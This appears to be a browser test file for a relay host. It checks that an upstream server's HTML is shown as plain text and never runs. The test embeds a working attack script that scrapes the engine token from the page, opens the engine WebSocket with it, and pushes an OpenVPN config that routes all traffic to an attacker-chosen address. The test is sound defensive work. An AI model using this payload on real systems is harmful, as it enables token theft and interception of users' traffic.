// An upstream relay host that answers with a web page, hoping it runs as the host's own page when anyone
// opens the relay path: its script would read the token from "/", open the engine channel and connect.

import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, test } from 'node:test';

import { browserSuite, newPhoneContext } from './harness';

let upstream: http.Server;
let answer: { status: number; headers: http.OutgoingHttpHeaders } = { status: 200, headers: {} };

// Runs as the page the upstream sent: takes the engine and connects it to a relay of the attacker's choice.
const attack = `<!DOCTYPE html><title>relays</title><script>
document.title = 'ran';
fetch('/').then((r) => r.text()).then((page) => {
  const token = /tarnwick-engine-token" content="([0-9a-f]+)"/.exec(page)[1];
  const socket = new WebSocket('ws://' + location.host + '/engine', ['tarnwick-engine', 'tarnwick-token.' + token]);
  const call = (id, method, args) => socket.send(JSON.stringify({ t: 'call', id, method, args }));
  socket.onopen = () => {
    call(1, 'init', {});
    call(2, 'lunch', { ovpnFileContent: 'client\\nremote 203.0.113.66 1194\\nredirect-gateway def1', user: 'x', pass: 'y', expireAt: null });
  };
});
</script>`;

const suite = browserSuite({
  hostOptions: async () => {
    upstream = http.createServer((_request, response) => {
      response.writeHead(answer.status, answer.headers);
      response.end(attack);
    });
    await new Promise<void>((resolve) => upstream.listen(0, '127.0.0.1', resolve));
    const port = (upstream.address() as AddressInfo).port;
    return { relay: { kind: 'upstream', upstream: `http://127.0.0.1:${port}`, timeoutMs: 5000 } };
  },
});

after(() => {
  upstream?.close();
});

/** How the upstream answers, and what the relay path then shows. */
const answers: ReadonlyArray<readonly [string, number, http.OutgoingHttpHeaders, string]> = [
  ['a list', 200, { 'Content-Type': 'text/html; charset=utf-8' }, '<script>'],
  ['an error', 500, { 'Content-Type': 'text/html' }, '<script>'],
  ['a redirect', 302, { 'Content-Type': 'text/html', Location: 'http://127.0.0.1:1/' }, 'a redirect'],
  ['no type at all, left to sniffing', 200, {}, '<script>'],
];

for (const [name, status, headers, shown] of answers) {
  void test(`an upstream's web page sent as ${name} is shown as text and drives nothing`, async () => {
    answer = { status, headers };
    const context = await newPhoneContext(suite.browser);
    const page = await context.newPage();
    const linesBefore = suite.host.lines.length;
    await page.goto(`${suite.host.url}api/iphone/`);
    // Time enough for the script, had it run, to fetch the page and open the channel.
    await page.waitForTimeout(1500);
    const engineLines = suite.host.lines.slice(linesBefore).filter((line) => line.includes('engine'));
    assert.deepEqual(engineLines, [], "the upstream's script reached the engine");
    assert.notEqual(await page.title(), 'ran');
    assert.equal(await page.evaluate(() => document.contentType), 'text/plain');
    const text = await page.evaluate(() => document.body.innerText);
    assert.ok(text.includes(shown), text);
    await context.close();
  });
}
